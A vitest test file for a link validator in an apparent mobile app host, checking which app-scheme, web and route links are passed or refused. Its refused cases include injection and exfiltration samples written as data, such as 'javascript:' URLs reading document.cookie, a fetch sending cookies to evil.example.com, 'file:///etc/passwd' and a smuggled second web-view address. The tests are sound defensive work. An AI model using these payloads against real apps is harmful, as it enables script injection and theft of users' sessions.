import { describe, expect, it } from 'vitest';
import { TestHost } from '../../../../host/testing';
import { ROUTER_CHANNEL } from './route_app_controller';
import { routeNames } from './route_names';
import { LINK_LOG_TAG, checkServiceLink, isOtherAppLink, openServiceLink, webViewLink } from './service_link';

const web = (address: string) => `hvlocal://webview?url=${encodeURIComponent(address)}`;

describe('checkServiceLink', () => {
  it.each([
    ['an app page', 'hvlocal://detail?groupid=7301234567890100101', 'hvlocal://detail?groupid=7301234567890100101'],
    [
      'a page of the other app scheme',
      'plexon32://creator_data_center?tab=play',
      'plexon32://creator_data_center?tab=play',
    ],
    [
      'a module page behind the app scheme',
      'hvlocal://canvo?url=/qz_author_college',
      'hvlocal://canvo?url=/qz_author_college',
    ],
    [
      'the web view with an encoded address',
      web('https://creator.quazel.com/notice?id=1&a=b'),
      web('https://creator.quazel.com/notice?id=1&a=b'),
    ],
    [
      'the web view with an address left unencoded',
      'plexon32://webview?url=https://docs.quazel.com/article?Id=455',
      'plexon32://webview?url=https://docs.quazel.com/article?Id=455',
    ],
    [
      'an https address, into the web view',
      'https://creator.quazel.com/notice?id=1&x=2#top',
      web('https://creator.quazel.com/notice?id=1&x=2#top'),
    ],
    ['an http address in capitals, into the web view', 'HTTP://WWW.QUAZEL.COM/', web('HTTP://WWW.QUAZEL.COM/')],
    ['a route of the table', '/qz_wallet', '/qz_wallet'],
    ['a route with a query', '/qz_wallet?x=1', '/qz_wallet?x=1'],
    ['a route completed with "?"', '/create_activity_square?', '/create_activity_square?'],
    ['a route with its parameters after "&"', '/qz_author_ranking&select_tab=0', '/qz_author_ranking&select_tab=0'],
  ])('passes %s', (_, url, sent) => {
    expect(checkServiceLink(url)).toEqual({ ok: true, url: sent });
  });

  it.each([
    ['a script', 'javascript:alert(document.cookie)', 'scheme "javascript"'],
    ['a script in mixed case', 'JavaScript:void(0)', 'scheme "JavaScript"'],
    ['a file', 'file:///data/data/com.quazel/shared_prefs/user.xml', 'scheme "file"'],
    ['a data document', 'data:text/html,<script>alert(1)</script>', 'scheme "data"'],
    ['an intent', 'intent://scan/#Intent;scheme=zxing;end', 'scheme "intent"'],
    ['a phone number', 'tel:10086', 'scheme "tel"'],
    ['an app scheme in capitals', 'HVLOCAL://detail?groupid=1', 'scheme "HVLOCAL"'],
    ['an app scheme without "//"', 'hvlocal:detail', 'scheme "hvlocal"'],
    ['a web address without a host', 'https://', 'scheme "https" that is no web address'],
    ['nothing', '', 'without a scheme'],
    ['a query alone', '?enter_from=top_icon', 'without a scheme'],
    ['a scheme after a blank', ' https://www.quazel.com/', 'without a scheme'],
    ['a scheme split by a tab', 'java\tscript:alert(1)', 'without a scheme'],
    ['a host-relative address', '//evil.example.com/x', 'outside the route table'],
    ['the home route', '/', 'outside the route table'],
    ['the home route with a query', '/?x=1', 'outside the route table'],
    ['a name that is not a route', '/qz_notification_page', 'outside the route table'],
    ['a route in capitals', '/QZ_WALLET', 'outside the route table'],
    ['a path below a route', '/qz_wallet/../qz_debug', 'outside the route table'],
    ['the web view loading a script', web('javascript:alert(1)'), 'web-view link to scheme "javascript"'],
    ['the web view loading a file', 'plexon32://WebView?url=file:///etc/hosts', 'web-view link to scheme "file"'],
    ['the web view loading nothing', 'hvlocal://webview?url=', 'web-view link without a web address'],
    ['the web view without an address', 'hvlocal://webview?title=x', 'web-view link without a web address'],
    [
      'the web view with a second, hostile address',
      `${web('https://www.quazel.com/')}&url=${encodeURIComponent('javascript:alert(1)')}`,
      'web-view link to scheme "javascript"',
    ],
  ])('refuses %s', (_, url, reason) => {
    const verdict = checkServiceLink(url);
    expect(verdict.ok).toBe(false);
    expect(!verdict.ok && verdict.reason).toContain(reason);
  });

  it.each([
    ['a number', 7301, 'a number'],
    ['null', null, 'null'],
    ['a map that pretends to be a text', { toString: () => 'hvlocal://detail' }, 'a map of 1 entry'],
  ])('refuses %s, naming only its kind', (_, value, kind) => {
    expect(checkServiceLink(value)).toEqual({ ok: false, reason: `refused a link that is no text (${kind})` });
  });

  it('passes every page route of the host and none beside', () => {
    const pages = routeNames.filter(([name]) => name !== '/');
    expect(pages).toHaveLength(39);
    for (const [name] of pages) {
      expect(checkServiceLink(name).ok, name).toBe(true);
      expect(checkServiceLink(`${name}_x`).ok, `${name}_x`).toBe(false);
      expect(checkServiceLink(name.slice(0, -1)).ok, name.slice(0, -1)).toBe(false);
    }
  });

  it('says nothing of a refused link beyond its scheme', () => {
    for (const url of [
      'javascript:fetch("https://evil.example.com/?c="+document.cookie)',
      'file:///sdcard/token_7301.txt',
      '/qz_secret_page?token=7301abcdef',
      '?session=7301abcdef',
      web('ftp://user:secret7301@files.example.com/'),
    ]) {
      const verdict = checkServiceLink(url);
      expect(verdict.ok).toBe(false);
      const reason = !verdict.ok ? verdict.reason : '';
      for (const part of ['cookie', 'evil', 'token', 'secret', '7301', 'session', 'sdcard', 'files.example'])
        expect(reason, url).not.toContain(part);
    }
    const long = `${'x'.repeat(200)}:y`;
    const verdict = checkServiceLink(long);
    expect(!verdict.ok && verdict.reason.length).toBeLessThan(80);
  });

  it('percent-encodes a web address for the web view, so its query stays its own', () => {
    const address = 'https://m.quazel.com/a?x=1&url=hvlocal://pay#y';
    const link = webViewLink(address);
    const query = new URLSearchParams(link.slice(link.indexOf('?') + 1));
    expect([...query.keys()]).toEqual(['url']);
    expect(query.get('url')).toBe(address);
  });
});

describe('openServiceLink', () => {
  const t = TestHost.perTest();

  it('hands a passed link to the host router, a web address wrapped and a route as a module path', async () => {
    const host = t();
    expect(openServiceLink('https://www.quazel.com/a?b=1', { extras: { from: 'notice' } })).toBe(true);
    expect(openServiceLink('/qz_wallet?x=1')).toBe(true);
    await host.settle();
    expect(host.sent(ROUTER_CHANNEL, 'openNativeRoute')).toEqual([
      { openUrl: web('https://www.quazel.com/a?b=1'), extras: { from: 'notice' } },
      { openUrl: 'hvlocal://canvo?url=/qz_wallet?x=1', extras: null },
    ]);
    await host.expectNothingSent('qz_alog');
  });

  it('opens nothing for a refused link and logs its scheme alone', async () => {
    const host = t();
    expect(openServiceLink('javascript:alert(document.cookie)', { popCurrentPage: true })).toBe(false);
    expect(openServiceLink('/qz_debug_secret?token=abc')).toBe(false);
    await host.settle();
    await host.expectNothingSent(ROUTER_CHANNEL);
    expect(host.sent('qz_alog', 'alog_debug')).toEqual([
      { tag: LINK_LOG_TAG, message: 'refused a link of scheme "javascript"' },
      { tag: LINK_LOG_TAG, message: 'refused a path outside the route table' },
    ]);
  });
});

describe('isOtherAppLink', () => {
  it.each<[unknown, boolean]>([
    ['qingjian://user/profile', true],
    ['weixin://dl/business', true],
    ['hvlocal://webview?url=javascript:alert(1)', false],
    ['HVLOCAL://pgcprofile?user_id=1', false],
    ['plexon32://quazel_live?room_id=1', false],
    ['https://www.qingjian.com/download', false],
    ['javascript://%0Aalert(1)', false],
    ['file:///etc/passwd', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['qingjian:user', false],
    ['//qingjian.com', false],
    ['', false],
    [42, false],
  ])('%j: %s', (url, ok) => {
    expect(isOtherAppLink(url)).toBe(ok);
  });
});
